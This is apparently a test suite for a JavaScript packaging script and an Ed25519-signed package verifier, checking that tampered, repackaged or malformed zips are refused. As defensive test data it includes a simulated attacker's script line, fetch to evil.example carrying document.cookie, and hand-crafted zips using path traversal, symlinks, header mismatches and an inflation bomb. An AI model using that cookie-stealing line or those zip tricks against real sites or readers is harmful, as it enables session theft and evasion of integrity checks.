/*
 * Tests the packaging script and the package verifier together by building small packages in a
 * temporary folder, damaging or repackaging them, and comparing the exact problems reported. Most
 * tests start from fixture(), which writes a tiny build, packages it and unpacks the zip again
 * with fflate, so that the zip and the folder can both be verified. The verifier is called as a
 * function, and in chosen cases also as a command, to pin its output and exit status. The tests
 * share the `work` folder, made before each test and removed after it, and two Ed25519 key pairs
 * made once for the run.
 */
import { createHash, generateKeyPairSync, sign } from 'node:crypto';
import { spawnSync } from 'node:child_process';
import {
  appendFileSync,
  copyFileSync,
  mkdirSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  unlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { dirname, join, relative } from 'node:path';
import { deflateRawSync } from 'node:zlib';
import { unzipSync, zipSync } from 'fflate';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { packageSettings, serverSettings, writePackage } from './package.js';
import { rawPublicKey, verifyPackage } from './verify-package.mjs';
import { bridgeSchema } from './bridge-validator.js';

const VERIFY = new URL('./verify-package.mjs', import.meta.url).pathname;
// the verifier also runs as a command: a spawned Node takes seconds on a busy machine
let work;

/**
 * Takes a map from relative path to content, the same shape unzipSync returns, so one helper
 * writes both the build and an unpacked zip. Parent folders come first because writeFileSync does
 * not create them.
 */
function write(root, files) {
  for (const [path, data] of Object.entries(files)) {
    mkdirSync(dirname(join(root, path)), { recursive: true });
    writeFileSync(join(root, path), data);
  }
}

// the release key a host would pin, and another one
const RELEASE = generateKeyPairSync('ed25519');
/**
 * Signs repackaged copies that are consistent in themselves but do not match the pinned RELEASE
 * key.
 */
const OTHER = generateKeyPairSync('ed25519');
const pem = (key) => key.export({ format: 'pem', type: 'spki' });
/**
 * Four different HTTPS origins, so each must show up in the policy's connect-src, in this order.
 * They must also keep passing packageSettings, as the refusal cases below change one of them at a
 * time.
 */
const RELEASE_SETTINGS = {
  VITE_DESIGNER_SERVER_TEST: 'https://test.designer.example',
  VITE_DESIGNER_SERVER_PROD: 'https://designer.example',
  VITE_PRODUCT_SERVER_TEST: 'https://test.product.example',
  VITE_PRODUCT_SERVER_PROD: 'https://product.example',
};
/**
 * Plain ASCII, so MAP.length is also the size in bytes that the manifest must give.
 */
const MAP = '{"version":3,"sources":["../../src/main.ts"],"mappings":"AAAA"}';
/**
 * Placed between the script tags with nothing around it: the policy hash covers exactly this text,
 * and one added space would change it.
 */
const HEAD_SCRIPT = '(function(){var r=location.search})()';

/** A small build folder packaged (a signed release unless told), and the zip unpacked by another zip reader. */
function fixture({ development = false, signingKey = development ? undefined : RELEASE.privateKey, settings } = {}) {
  const dist = join(work, 'dist');
  write(dist, {
    'index.html': `<!doctype html><script>${HEAD_SCRIPT}</script><script type="module" src="./assets/index-1.js"></script>`,
    'assets/index-1.js': 'console.log(1)',
    'assets/index-1.js.map': MAP,
    'assets/logo.png': Buffer.from([137, 80, 78, 71, 0, 1, 2]),
  });
  // A development fixture sets one server and lets the other three fall back to the sample
  // defaults, so the tests see a set value and fallbacks together.
  settings ??= development ? serverSettings({ VITE_DESIGNER_SERVER_TEST: 'http://10.0.2.2:8787' }) : RELEASE_SETTINGS;
  const result = writePackage({
    distDir: dist,
    outDir: join(work, 'out'),
    version: '9.8.7',
    settings,
    development,
    signingKey,
    extras: { 'verify.mjs': readFileSync(VERIFY) },
  });
  const unpacked = join(work, 'unpacked');
  // A second fixture() in the same test would otherwise unpack over the earlier folder, and a file
  // left there would be reported as not in the manifest.
  rmSync(unpacked, { recursive: true, force: true });
  write(unpacked, unzipSync(readFileSync(result.zipPath)));
  return { ...result, unpacked };
}

/**
 * Runs the verifier with the Node that runs the tests. Both output streams are joined, so a test
 * need not know which one carries a message, and an exact match on `out` also shows that nothing
 * else was printed.
 */
function runVerify(args, cwd = work) {
  const run = spawnSync(process.execPath, args, { cwd, encoding: 'utf8' });
  return { status: run.status, out: run.stdout + run.stderr };
}

beforeEach(() => {
  work = mkdtempSync(join(tmpdir(), 'lumeo-package-test-'));
});
afterEach(() => rmSync(work, { recursive: true, force: true }));

describe('writePackage', () => {
  it('writes a versioned zip whose signed manifest lists every file with its size and SHA-256', () => {
    const { zipPath, manifest, sha256, unpacked, publicKey } = fixture();
    expect(zipPath.endsWith('lumeo-module-9.8.7.zip')).toBe(true);
    // Hash, two spaces and file name: the line format that `sha256sum -c` reads.
    expect(readFileSync(`${zipPath}.sha256`, 'utf8')).toBe(`${sha256}  lumeo-module-9.8.7.zip\n`);
    // The protocol version is read from the bridge schema, so raising it there needs no edit here,
    // but the package must follow.
    expect(manifest).toMatchObject({
      packageVersion: '9.8.7',
      protocolVersion: bridgeSchema.$defs.ready.properties.protocolVersion.const,
      development: false,
      routes: ['houseCasePage', 'businessSpacePage', 'searchMainPage', 'searchResultPage'],
      settings: RELEASE_SETTINGS,
      signingKey: { madeForThisBuild: false },
    });
    expect(publicKey).toBe(rawPublicKey(RELEASE.publicKey));
    // The list is sorted by path, includes the extra verify.mjs, and leaves out the source map as
    // well as manifest.json and manifest.sig themselves. The logo's size of 7 below is the seven
    // bytes that fixture() writes.
    expect(manifest.files.map((f) => f.path)).toEqual(['assets/index-1.js', 'assets/logo.png', 'index.html', 'verify.mjs']);
    expect(manifest.files[1]).toEqual({ path: 'assets/logo.png', size: 7, sha256: expect.stringMatching(/^[0-9a-f]{64}$/) });
    expect(JSON.parse(readFileSync(join(unpacked, 'manifest.json'), 'utf8'))).toEqual(manifest);
    // The zip and its unpacked folder must give the same verdict, because a host may check either
    // one.
    for (const where of [zipPath, unpacked]) {
      expect(verifyPackage(where, { publicKey: RELEASE.publicKey })).toMatchObject({
        ok: true,
        problems: [],
        signature: { checked: true, pinned: true },
      });
    }
  });

  it('writes the source maps beside the zip, each named in the signed manifest by its hash', () => {
    const { zipPath, mapsDir, manifest, unpacked } = fixture();
    expect(readdirSync(join(unpacked, 'assets')).sort()).toEqual(['index-1.js', 'logo.png']);
    expect(mapsDir).toBe(join(dirname(zipPath), 'lumeo-module-9.8.7.maps'));
    const map = readFileSync(join(mapsDir, 'assets/index-1.js.map'), 'utf8');
    expect(map).toBe(MAP);
    // Keyed by the script's path in the package, while `map` is relative to the maps folder. The
    // hash ties a map kept elsewhere to this exact build.
    expect(manifest.sourceMaps).toEqual({
      'assets/index-1.js': { map: 'assets/index-1.js.map', size: MAP.length, sha256: createHash('sha256').update(map).digest('hex') },
    });
    // the maps are no part of the package: it verifies without them
    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey })).toMatchObject({ ok: true, problems: [] });
  });

  it('writes the head script hash and the recommended policy into the manifest', () => {
    const { manifest } = fixture();
    // A policy names an inline script by the base64 of its SHA-256, in single quotes, and not by
    // the hex used for the files. The module script is loaded from a file, so 'self' covers it and
    // it needs no hash.
    const hash = `'sha256-${createHash('sha256').update(HEAD_SCRIPT).digest('base64')}'`;
    expect(manifest.headScriptHashes).toEqual([hash]);
    // Splitting and comparing the whole list pins the order of the directives and shows that none
    // was added or dropped.
    expect(manifest.contentSecurityPolicy.split('; ')).toEqual([
      "default-src 'none'",
      `script-src 'self' ${hash}`,
      "style-src 'self'",
      "img-src 'self' https:",
      'connect-src https://test.designer.example https://designer.example https://test.product.example https://product.example',
      "font-src 'self'",
      "base-uri 'none'",
      "form-action 'none'",
      "object-src 'none'",
    ]);
  });

  it('gives the same zip for the same build and key', () => {
    // The second call overwrites the first zip, so the comparison rests on the returned hash.
    // Ed25519 gives the same signature for the same bytes and key; a build time or random value in
    // the manifest or zip would break this.
    const first = fixture();
    expect(fixture().sha256).toBe(first.sha256);
  });
});

describe('the settings of a package', () => {
  // Changes one setting and keeps the others valid, so a row built with it expects exactly one
  // problem.
  const release = (changes) => ({ ...RELEASE_SETTINGS, ...changes });
  it.each([
    [
      'none set',
      {},
      [
        'VITE_DESIGNER_SERVER_TEST is not set',
        'VITE_DESIGNER_SERVER_PROD is not set',
        'VITE_PRODUCT_SERVER_TEST is not set',
        'VITE_PRODUCT_SERVER_PROD is not set',
      ],
    ],
    ['one unset', release({ VITE_PRODUCT_SERVER_PROD: '' }), ['VITE_PRODUCT_SERVER_PROD is not set']],
    ['the sample server defaults', serverSettings({}), Object.keys(RELEASE_SETTINGS).map((name) => `${name} is not https`)],
    ['plain http', release({ VITE_DESIGNER_SERVER_PROD: 'http://designer.example' }), ['VITE_DESIGNER_SERVER_PROD is not https']],
    [
      'localhost over https',
      release({ VITE_DESIGNER_SERVER_PROD: 'https://localhost:8443' }),
      ['VITE_DESIGNER_SERVER_PROD is this machine (loopback)'],
    ],
    [
      'a name under localhost',
      release({ VITE_DESIGNER_SERVER_TEST: 'https://api.localhost' }),
      ['VITE_DESIGNER_SERVER_TEST is this machine (loopback)'],
    ],
    ['127.0.0.2', release({ VITE_DESIGNER_SERVER_TEST: 'https://127.0.0.2' }), ['VITE_DESIGNER_SERVER_TEST is this machine (loopback)']],
    ['IPv6 loopback', release({ VITE_PRODUCT_SERVER_TEST: 'https://[::1]:8443' }), ['VITE_PRODUCT_SERVER_TEST is this machine (loopback)']],
    [
      'an IPv4-mapped loopback',
      release({ VITE_PRODUCT_SERVER_TEST: 'https://[::ffff:127.0.0.1]' }),
      ['VITE_PRODUCT_SERVER_TEST is this machine (loopback)'],
    ],
    ['0.0.0.0', release({ VITE_PRODUCT_SERVER_TEST: 'https://0.0.0.0' }), ['VITE_PRODUCT_SERVER_TEST is this machine (loopback)']],
    [
      'credentials',
      release({ VITE_DESIGNER_SERVER_PROD: 'https://user:pw@designer.example' }),
      ['VITE_DESIGNER_SERVER_PROD carries credentials'],
    ],
    ['no URL', release({ VITE_DESIGNER_SERVER_PROD: 'designer.example' }), ['VITE_DESIGNER_SERVER_PROD is not a URL']],
  ])('refuse a release package with %s, naming each problem', (_what, env, problems) => {
    // Stays empty if nothing is thrown, and the checks below then fail instead of passing
    // unnoticed.
    let message = '';
    try {
      packageSettings(env);
    } catch (err) {
      message = err.message;
    }
    for (const problem of problems) expect(message).toContain(problem);
    // The message is one heading line and then one line for each problem, so an empty environment
    // gives five lines and 5 - 1 = 4 problems. This catches extra problems that toContain would
    // miss.
    expect(message.split('\n').length - 1).toBe(problems.length);
    // the packaging itself refuses them too, when given resolved settings
    if (Object.keys(env).length === 4 && Object.values(env).every(Boolean)) {
      // Only rows with all four values set get here. `work` holds no build, so the settings must
      // be checked before any build file is read, or another error would appear.
      expect(() => writePackage({ distDir: work, outDir: work, version: '1', settings: env, signingKey: RELEASE.privateKey })).toThrow(
        problems[0],
      );
    }
  });

  it('takes HTTPS servers that are not this machine for a release', () => {
    expect(packageSettings(RELEASE_SETTINGS)).toEqual(RELEASE_SETTINGS);
  });

  it('refuses to write a release package without its signing key', () => {
    // null and not undefined: a destructuring default replaces only undefined, so undefined would
    // bring the release key back.
    expect(() => fixture({ signingKey: null })).toThrow(/must be signed/);
  });

  it('writes a development package on the sample server, signed with a key made for the build, and says so', () => {
    expect(packageSettings({}, { development: true })).toEqual(serverSettings({}));
    const { manifest, zipPath } = fixture({ development: true });
    expect(manifest).toMatchObject({
      development: true,
      signingKey: { madeForThisBuild: true },
      settings: { VITE_DESIGNER_SERVER_PROD: 'http://localhost:8787' },
    });
    expect(manifest.contentSecurityPolicy).toContain('connect-src http://10.0.2.2:8787 http://localhost:8787 http://127.0.0.1:8787;');
    expect(manifest.contentSecurityPolicy).toContain(
      "img-src 'self' https: http://10.0.2.2:8787 http://localhost:8787 http://127.0.0.1:8787;",
    );
    // intact and self-consistent, but no host that pins its release key takes it
    expect(verifyPackage(zipPath)).toMatchObject({ ok: true, signature: { checked: true, pinned: false, development: true } });
    // The wrong key is the single problem here. That the package is a development one is reported
    // when the pinned key did sign it, as the last test shows.
    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey }).problems).toEqual([
      expect.stringContaining('manifest.sig: not signed by the pinned key'),
    ]);
  });
});

describe('verify.mjs', { timeout: 30_000 }, () => {
  // Rewrites the manifest without signing it again, so an edit made through this helper also
  // breaks the signature. `change` edits the object in place and its return value is ignored.
  const editManifest = (dir, change) => {
    const manifest = JSON.parse(readFileSync(join(dir, 'manifest.json'), 'utf8'));
    change(manifest);
    writeFileSync(join(dir, 'manifest.json'), `${JSON.stringify(manifest, null, 2)}\n`);
  };
  const unsigned = 'manifest.sig: does not match manifest.json';
  // Each row damages the unpacked folder and lists every problem expected, in order. Size is
  // judged before hash: `console.log(1)` is 14 bytes, so an added space reports 15 against 14 and
  // no hash problem, while changing 1 to 2 keeps the size and reports the hash.
  it.each([
    [
      'a byte changed',
      (dir) => writeFileSync(join(dir, 'assets/index-1.js'), 'console.log(2)'),
      ['assets/index-1.js: SHA-256 differs from the manifest'],
    ],
    ['a byte added', (dir) => appendFileSync(join(dir, 'assets/index-1.js'), ' '), ['assets/index-1.js: 15 bytes, the manifest says 14']],
    ['a file removed', (dir) => unlinkSync(join(dir, 'assets/logo.png')), ['assets/logo.png: missing']],
    ['a file added', (dir) => write(dir, { 'assets/extra.js': 'alert(1)' }), ['assets/extra.js: not in the manifest']],
    [
      'the manifest pointing outside',
      (dir) => editManifest(dir, (m) => m.files.push({ path: '../outside.js', size: 0, sha256: '' })),
      [unsigned, '"../outside.js": not a path the manifest may list'],
    ],
    ['the manifest edited', (dir) => editManifest(dir, (m) => (m.settings.VITE_DESIGNER_SERVER_PROD = 'https://evil.example')), [unsigned]],
    ['no manifest', (dir) => unlinkSync(join(dir, 'manifest.json')), ['manifest.json: missing or unreadable']],
  ])('fails a package with %s, as a folder and as a zip', (_what, tamper, problems) => {
    const { unpacked } = fixture();
    tamper(unpacked);
    expect(verifyPackage(unpacked).problems).toEqual(problems);
    // Run without arguments and from `work`, so the packaged verifier must find the package by its
    // own location and not by the current folder.
    const cli = runVerify([join(unpacked, 'verify.mjs')]);
    // The command exits with 0 for a package that passes, 1 for one with problems, and 2 for input
    // that is no package.
    expect(cli.status).toBe(1);
    for (const problem of problems) expect(cli.out).toContain(problem);
    // the same package zipped again
    const rezipped = join(work, 'rezipped.zip');
    // Rebuilt from the damaged folder, so the zip carries the same damage and must give the same
    // list.
    const entries = {};
    for (const [path, data] of readPackageFolder(unpacked)) entries[path] = data;
    writeFileSync(rezipped, zipSync(entries));
    expect(verifyPackage(rezipped).problems).toEqual(problems);
  });

  it('passes an intact package from its own folder and names its key', () => {
    const { unpacked, manifest } = fixture();
    const cli = runVerify(['verify.mjs'], unpacked);
    // The four files are the two assets, index.html and verify.mjs; the manifest and signature are
    // not counted. Without a pinned key the command still passes, but must say that the signature
    // was not checked against one.
    expect(cli).toEqual({
      status: 0,
      out: `OK lumeo-module 9.8.7 (protocol 1): 4 files match manifest.json; signature not checked against a pinned key (it names ${manifest.signingKey.fingerprint})\n`,
    });
  });

  it('refuses zip entries that would land outside the package', () => {
    const { zipPath } = fixture();
    const entries = unzipSync(readFileSync(zipPath));
    // Added to an otherwise intact package, so the two path problems must be the whole list, with
    // no second report that these files are missing from the manifest.
    entries['../evil.js'] = new TextEncoder().encode('x');
    entries['/abs.js'] = new TextEncoder().encode('x');
    const bad = join(work, 'bad.zip');
    writeFileSync(bad, zipSync(entries));
    expect(verifyPackage(bad).problems).toEqual(['"../evil.js": unsafe path in the zip', '"/abs.js": unsafe path in the zip']);
  });

  it('says when a file is no package at all', () => {
    const notZip = join(work, 'x.zip');
    // The verifier's own source under a .zip name: a readable file without any zip structure.
    copyFileSync(VERIFY, notZip);
    expect(runVerify([VERIFY, notZip])).toMatchObject({ status: 2, out: expect.stringContaining('not a zip file') });
  });
});

/**
 * A zip written record by record, so that a test can make what a streaming reader sees (the
 * local headers, in order) differ from what the central directory says.
 */
function craftZip(entries, { before = Buffer.alloc(0) } = {}) {
  const parts = [before];
  const centrals = [];
  // Starts after the `before` bytes, so the directory still points at the right records and only a
  // reader that goes from the first byte notices them.
  let offset = before.length;
  for (const e of entries) {
    const raw = Buffer.from(e.data);
    // Zip method 8 holds a raw deflate stream, without the zlib header that deflateSync would add.
    const data = e.deflate ? deflateRawSync(raw) : raw;
    const method = e.deflate ? 8 : 0;
    const name = Buffer.from(e.name);
    const localName = Buffer.from(e.localName ?? e.name);
    // The fixed part of a local header is 30 bytes. Fields not written stay zero, the CRC-32 among
    // them, and the intact zip made this way is still expected to verify.
    const local = Buffer.alloc(30);
    local.writeUInt32LE(0x04034b50, 0);
    local.writeUInt16LE(20, 4);
    local.writeUInt16LE(method, 8);
    // The overrides reach the local header only; the central record below gets the true sizes,
    // which is how the two come to disagree.
    local.writeUInt32LE(e.localCompressedSize ?? data.length, 18);
    local.writeUInt32LE(e.localSize ?? raw.length, 22);
    local.writeUInt16LE(localName.length, 26);
    parts.push(local, localName, data);
    const central = Buffer.alloc(46);
    central.writeUInt32LE(0x02014b50, 0);
    central.writeUInt8(20, 4);
    central.writeUInt8(3, 5); // unix: the mode below counts
    central.writeUInt16LE(20, 6);
    central.writeUInt16LE(method, 10);
    central.writeUInt32LE(data.length, 20);
    central.writeUInt32LE(raw.length, 24);
    central.writeUInt16LE(name.length, 28);
    // The Unix mode sits in the upper 16 bits. 0o100644 is 0x81A4, and shifted by 16 it sets the
    // sign bit, so without `>>> 0` the number is negative and writeUInt32LE throws.
    central.writeUInt32LE(((e.mode ?? 0o100644) << 16) >>> 0, 38);
    central.writeUInt32LE(offset, 42);
    centrals.push(central, name);
    // Header, name and data: assets/logo.png stored takes 30 + 15 + 7 = 52 bytes. The local name
    // counts here, as it may be longer or shorter than the central one.
    offset += 30 + localName.length + data.length;
  }
  const directory = Buffer.concat(centrals);
  const end = Buffer.alloc(22);
  end.writeUInt32LE(0x06054b50, 0);
  end.writeUInt16LE(entries.length, 8);
  end.writeUInt16LE(entries.length, 10);
  end.writeUInt32LE(directory.length, 12);
  // After the last entry `offset` is where the central directory begins.
  end.writeUInt32LE(offset, 16);
  return Buffer.concat([...parts, directory, end]);
}

/** A local record alone, as a streaming reader would unpack it. */
function localRecord(name, data) {
  const zip = craftZip([{ name, data }]);
  // Cuts the zip before its central directory. For ../ex.html with `pwned` that is 30 + 10 + 5 =
  // 45 bytes. Name and data must be ASCII, since string lengths stand for byte lengths.
  return zip.subarray(0, 30 + name.length + data.length);
}

describe('verify.mjs on a zip that readers read differently', { timeout: 30_000 }, () => {
  /** The signed package's files as craftZip entries, one of them changed. */
  const entriesOf = (zipPath) => Object.entries(unzipSync(readFileSync(zipPath))).map(([name, data]) => ({ name, data }));
  // Copies the matching entry with the changes and keeps the order. A name that is not there
  // changes nothing, so a typo would leave the zip intact.
  const change = (entries, name, changes) => entries.map((e) => (e.name === name ? { ...e, ...changes } : e));

  // Except for the inflating entry, the rows leave the listed files' contents as signed and alter
  // only the zip's structure. That entry holds 1 << 20 zero bytes, which deflate to very little,
  // while the manifest allows 14.
  it.each([
    [
      'a local name that differs from the central one',
      (e) => craftZip(change(e, 'index.html', { localName: '../ex.html' })),
      '"index.html": its local header names "../ex.html"',
    ],
    ['a symbolic link', (e) => craftZip(change(e, 'assets/logo.png', { mode: 0o120777 })), '"assets/logo.png": not a regular file'],
    ['a directory entry', (e) => craftZip([...e, { name: 'assets/', data: '', mode: 0o40755 }]), '"assets/": not a regular file'],
    [
      'local sizes that disagree',
      (e) => craftZip(change(e, 'index.html', { localSize: 3, localCompressedSize: 3 })),
      '"index.html": its local header gives sizes 3/3, the directory',
    ],
    [
      'an entry only a streaming reader sees',
      (e) => craftZip(e, { before: localRecord('../ex.html', 'pwned') }),
      'bytes before it that no entry of the directory accounts for',
    ],
    [
      'an entry that inflates past its size in the manifest',
      (e) => craftZip(change(e, 'assets/index-1.js', { data: Buffer.alloc(1 << 20), deflate: true })),
      'assets/index-1.js: inflates past 14 bytes',
    ],
  ])('refuses %s', (what, make, problem) => {
    const { zipPath } = fixture();
    const intact = join(work, 'intact.zip');
    // The unchanged entries go through craftZip first and must pass, which shows that a refusal
    // below comes from the row's change and not from the hand-written zip.
    writeFileSync(intact, craftZip(entriesOf(zipPath)));
    expect(verifyPackage(intact, { publicKey: RELEASE.publicKey })).toMatchObject({ ok: true, problems: [] });
    const bad = join(work, 'bad.zip');
    writeFileSync(bad, make(entriesOf(zipPath)));
    const result = verifyPackage(bad, { publicKey: RELEASE.publicKey });
    expect(result.ok).toBe(false);
    // One match is enough, since a change may cause further problems beside the expected one.
    expect(result.problems).toEqual(expect.arrayContaining([expect.stringContaining(problem)]));
    // the command says the same (once: a spawned Node is slow on a busy machine)
    if (what.startsWith('a local name'))
      expect(runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), bad])).toMatchObject({
        status: 1,
        out: expect.stringContaining(problem),
      });
  });
});

/**
 * Writes the public key as a PEM file for --public-key. It lies in `work`, so it goes away with
 * the test.
 */
function writeKey(key) {
  const path = join(work, `key-${Math.random().toString(36).slice(2)}.pem`);
  writeFileSync(path, pem(key));
  return path;
}

describe('verify.mjs with the key the host pins', { timeout: 30_000 }, () => {
  /** Changes a file, writes the manifest that matches it, and signs that with `key`: an attacker's repackaging. */
  const resign = (dir, key) => {
    writeFileSync(join(dir, 'assets/index-1.js'), 'fetch("https://evil.example/?c=" + document.cookie)');
    const manifest = JSON.parse(readFileSync(join(dir, 'manifest.json'), 'utf8'));
    const data = readFileSync(join(dir, 'assets/index-1.js'));
    // Size and hash are taken from the new bytes, so the file check passes and only the signing
    // key can tell this package from a release.
    manifest.files = manifest.files.map((f) =>
      f.path === 'assets/index-1.js' ? { ...f, size: data.length, sha256: createHash('sha256').update(data).digest('hex') } : f,
    );
    // The same buffer is written and signed: the signature covers the manifest's exact bytes, its
    // indentation and last newline included.
    const bytes = Buffer.from(`${JSON.stringify(manifest, null, 2)}\n`);
    writeFileSync(join(dir, 'manifest.json'), bytes);
    writeFileSync(
      join(dir, 'manifest.sig'),
      JSON.stringify({
        algorithm: 'Ed25519',
        publicKey: rawPublicKey(key.publicKey),
        signature: sign(null, bytes, key.privateKey).toString('base64'),
      }),
    );
  };

  it('passes a signed package and names the pinned key', () => {
    const { zipPath, manifest } = fixture();
    const cli = runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), zipPath]);
    expect(cli).toEqual({
      status: 0,
      out: `OK lumeo-module 9.8.7 (protocol 1): 4 files match manifest.json, signed by the pinned key ${manifest.signingKey.fingerprint}\n`,
    });
  });

  // Each row must yield one signature problem and nothing else. Editing the manifest gives the
  // same message as signing with another key, because the pinned key verifies neither.
  it.each([
    ['re-signed by another key', (dir) => resign(dir, OTHER), 'manifest.sig: not signed by the pinned key'],
    [
      'its manifest edited',
      (dir) =>
        writeFileSync(
          join(dir, 'manifest.json'),
          readFileSync(join(dir, 'manifest.json'), 'utf8').replace('https://designer.example', 'https://evil.example'),
        ),
      'manifest.sig: not signed by the pinned key',
    ],
    [
      'its signature removed',
      (dir) => unlinkSync(join(dir, 'manifest.sig')),
      'manifest.sig: missing or unreadable, the package is not signed',
    ],
    [
      'its signature moved onto another manifest',
      (dir) => writeFileSync(join(dir, 'manifest.sig'), '{"algorithm":"Ed25519","publicKey":"x","signature":"y"}'),
      'manifest.sig: names no Ed25519 key',
    ],
  ])('refuses a package %s', (what, tamper, problem) => {
    const { unpacked } = fixture();
    tamper(unpacked);
    expect(verifyPackage(unpacked, { publicKey: RELEASE.publicKey }).problems).toEqual([expect.stringContaining(problem)]);
    if (what.startsWith('re-signed')) {
      const cli = runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), unpacked]);
      expect([cli.status, cli.out]).toEqual([1, expect.stringContaining(problem)]);
    }
  });

  it('takes a re-signed package only without a pinned key: the key inside the package proves nothing', () => {
    const { unpacked } = fixture();
    resign(unpacked, OTHER);
    expect(verifyPackage(unpacked)).toMatchObject({ ok: true });
    // Pinning the key that did sign it passes, so the refusal on the next line comes from the key
    // and not from damaged contents.
    expect(verifyPackage(unpacked, { publicKey: OTHER.publicKey })).toMatchObject({ ok: true });
    expect(verifyPackage(unpacked, { publicKey: RELEASE.publicKey }).ok).toBe(false);
  });

  it('refuses a development package signed with the release key, unless told to take one', () => {
    // The signature is valid here, which leaves the development flag as the one reason to refuse.
    const { zipPath } = fixture({ development: true, signingKey: RELEASE.privateKey });
    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey }).problems).toEqual([
      'manifest.json: a development package, not a release',
    ]);
    expect(verifyPackage(zipPath, { publicKey: RELEASE.publicKey, allowDevelopment: true }).ok).toBe(true);
    expect(runVerify([VERIFY, '--public-key', writeKey(RELEASE.publicKey), '--allow-development', zipPath]).status).toBe(0);
  });
});

/**
 * Gives [path, data] pairs with paths relative to the root, like the names in a zip. Folders are
 * left out, as the verifier refuses directory entries.
 */
function readPackageFolder(root) {
  return readdirSync(root, { recursive: true, withFileTypes: true })
    .filter((entry) => entry.isFile())
    .map((entry) => {
      const full = join(entry.parentPath, entry.name);
      return [relative(root, full), readFileSync(full)];
    });
}
